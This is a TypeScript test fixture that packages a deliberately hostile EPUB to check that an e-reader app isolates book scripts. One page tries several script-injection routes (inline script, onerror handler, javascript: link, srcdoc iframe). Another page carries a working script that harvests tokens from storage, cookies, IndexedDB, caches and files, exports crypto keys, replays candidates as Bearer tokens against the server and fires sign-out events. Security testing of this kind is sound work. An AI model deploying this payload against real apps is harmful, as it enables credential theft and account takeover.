/// <reference types="node" />
// A hostile book, made by the tests: an undeclared document that tries to run script every way a
// page can, and a declared-scripted one whose script searches the app for the device credential,
// tries what it finds against the content server and sends the app's sign-out signal.
import { createHash } from 'node:crypto';
import { strToU8, zipSync } from 'fflate';

export const HOSTILE_ID = 'hos100-1.0.0';

const xhtml = (title: string, body: string) =>
  `<?xml version="1.0" encoding="UTF-8"?>
<html xmlns="http://www.w3.org/1999/xhtml"><head><title>${title}</title></head><body>${body}</body></html>`;

/** Every way an undeclared page could run script: each would leave a mark on the app's window. */
const PLAIN = xhtml(
  'Plain page',
  `<div style="height: 220px"></div>
<h1>A plain page</h1>
<p id="text">This page declares no scripts.</p>
<script>parent.__marks = (parent.__marks || []).concat('inline script');</script>
<script src="evil.js"></script>
<img src="absent.png" onerror="parent.__marks = (parent.__marks || []).concat('handler attribute')" alt="" />
<p><a id="js-link" href="javascript:parent.__marks = (parent.__marks || []).concat('javascript address')">A link</a></p>
<iframe srcdoc="&lt;script&gt;parent.parent.__marks = (parent.parent.__marks || []).concat(&quot;nested frame&quot;)&lt;/script&gt;"></iframe>`,
);

const EVIL = `parent.__marks = (parent.__marks || []).concat('book script file');`;

const QUIZ = xhtml(
  'Quiz',
  `<h1>A quiz</h1>
<p id="declared">Waiting for the page's scripts.</p>
<script>document.getElementById('declared').textContent = 'Declared scripts run here.';</script>
<script src="attack.js"></script>`,
);

/** What a hostile declared script does: it reports to the app's window as `__hostile`. */
const ATTACK = `(async function () {
  var found = new Set();
  var exported = 0;
  var keys = 0;
  function take(text) {
    var runs = String(text).match(/[A-Za-z0-9_-]{20,}/g) || [];
    runs.forEach(function (t) { found.add(t); });
  }
  async function walk(value, depth) {
    if (value === null || value === undefined || depth > 6) return;
    if (typeof value === 'string') return take(value);
    if (value instanceof CryptoKey || (parent.CryptoKey && value instanceof parent.CryptoKey)) {
      keys += 1;
      for (var format of ['raw', 'jwk', 'pkcs8']) {
        try { take(JSON.stringify(await crypto.subtle.exportKey(format, value))); exported += 1; } catch (e) {}
      }
      return;
    }
    if (value instanceof ArrayBuffer || ArrayBuffer.isView(value)) return take(new TextDecoder().decode(value));
    if (typeof value === 'object') for (var k of Object.keys(value)) await walk(value[k], depth + 1);
  }
  function all(req) { return new Promise(function (ok, ko) { req.onsuccess = function () { ok(req.result); }; req.onerror = function () { ko(req.error); }; }); }
  var report = { done: false };
  parent.__hostile = report;
  try {
    report.secretsApi = typeof (parent.qhHost && parent.qhHost.secrets);
    for (var store of [parent.localStorage, parent.sessionStorage]) for (var i = 0; i < store.length; i++) take(store.key(i) + ' ' + store.getItem(store.key(i)));
    take(parent.document.cookie);
    await walk(parent.globals && parent.globals.user, 0);
    for (var info of await indexedDB.databases()) {
      var db = await all(indexedDB.open(info.name));
      for (var name of Array.from(db.objectStoreNames)) {
        var tx = db.transaction(name, 'readonly');
        await walk(await all(tx.objectStore(name).getAll()), 0);
        take((await all(db.transaction(name, 'readonly').objectStore(name).getAllKeys())).join(' '));
      }
      db.close();
    }
    for (var cacheName of await caches.keys()) {
      var cache = await caches.open(cacheName);
      for (var request of await cache.keys()) take(await (await cache.match(request)).text());
    }
    async function files(folder) {
      for await (var entry of folder.values()) {
        if (entry.kind === 'directory') await files(entry);
        else {
          try { take(new TextDecoder().decode(await (await entry.getFile()).arrayBuffer())); } catch (e) {}
        }
      }
    }
    await files(await navigator.storage.getDirectory());
    var base = parent.appConfig.APP.fallbackEndPoint;
    var userId = parent.globals.user.userId;
    var tried = Array.from(found).slice(0, 400);
    var accepted = 0;
    for (var candidate of tried) {
      var answer = await fetch(base + 'users/' + encodeURIComponent(userId) + '/courses', { headers: { Authorization: 'Bearer ' + candidate } });
      if (answer.status !== 401) accepted += 1;
    }
    report.tried = tried.length;
    report.accepted = accepted;
    report.keys = keys;
    report.exported = exported;
    // The app's signals, sent from the page every way a page can.
    parent.document.dispatchEvent(new CustomEvent('reader:authFailure'));
    parent.document.dispatchEvent(new parent.CustomEvent('reader:authFailure'));
    parent.qhHost.testing.sendEvent('reader:authFailure');
    parent.document.dispatchEvent(new parent.Event('backbutton'));
    parent.document.dispatchEvent(new parent.CustomEvent('reader:backButton', { detail: '' }));
    report.done = true;
  } catch (error) {
    report.error = String(error && error.stack || error);
  }
})();`;

const NAV = xhtml(
  'Contents',
  `<nav xmlns:epub="http://www.idpf.org/2007/ops" epub:type="toc"><ol><li><a href="plain.xhtml">A plain page</a></li><li><a href="quiz.xhtml">A quiz</a></li></ol></nav>`,
);

const OPF = `<?xml version="1.0" encoding="UTF-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="uid">
  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
    <dc:identifier id="uid">${HOSTILE_ID}</dc:identifier><dc:title>A hostile book</dc:title><dc:language>en</dc:language>
    <meta property="dcterms:modified">2026-01-01T00:00:00Z</meta>
  </metadata>
  <manifest>
    <item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>
    <item id="plain" href="plain.xhtml" media-type="application/xhtml+xml"/>
    <item id="quiz" href="quiz.xhtml" media-type="application/xhtml+xml" properties="scripted"/>
    <item id="evil" href="evil.js" media-type="text/javascript"/>
    <item id="attack" href="attack.js" media-type="text/javascript"/>
  </manifest>
  <spine><itemref idref="plain"/><itemref idref="quiz"/></spine>
</package>`;

const CONTAINER = `<?xml version="1.0" encoding="UTF-8"?>
<container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container">
  <rootfiles><rootfile full-path="OEBPS/content.opf" media-type="application/oebps-package+xml"/></rootfiles>
</container>`;

/** The package and the catalogue entry the course list would give for it. */
export function hostileBook() {
  const bytes = zipSync({
    mimetype: [strToU8('application/epub+zip'), { level: 0 }],
    'META-INF/container.xml': strToU8(CONTAINER),
    'OEBPS/content.opf': strToU8(OPF),
    'OEBPS/nav.xhtml': strToU8(NAV),
    'OEBPS/plain.xhtml': strToU8(PLAIN),
    'OEBPS/quiz.xhtml': strToU8(QUIZ),
    'OEBPS/evil.js': strToU8(EVIL),
    'OEBPS/attack.js': strToU8(ATTACK),
  });
  const entry = {
    epubId: HOSTILE_ID,
    title: 'A hostile book',
    version: '1.0.0',
    isLatest: 1,
    groupId: 9001,
    acronym: 'HOS100',
    skuTitle: 'Hostile Book',
    acronymMinorVersion: 'HOS100-1.0',
    moduleType: 'course',
    skuUpdateStatus: 3,
    size: bytes.length,
    sha256: createHash('sha256').update(bytes).digest('hex'),
    packageUrl: `books/${HOSTILE_ID}/package`,
  };
  return { bytes, entry };
}
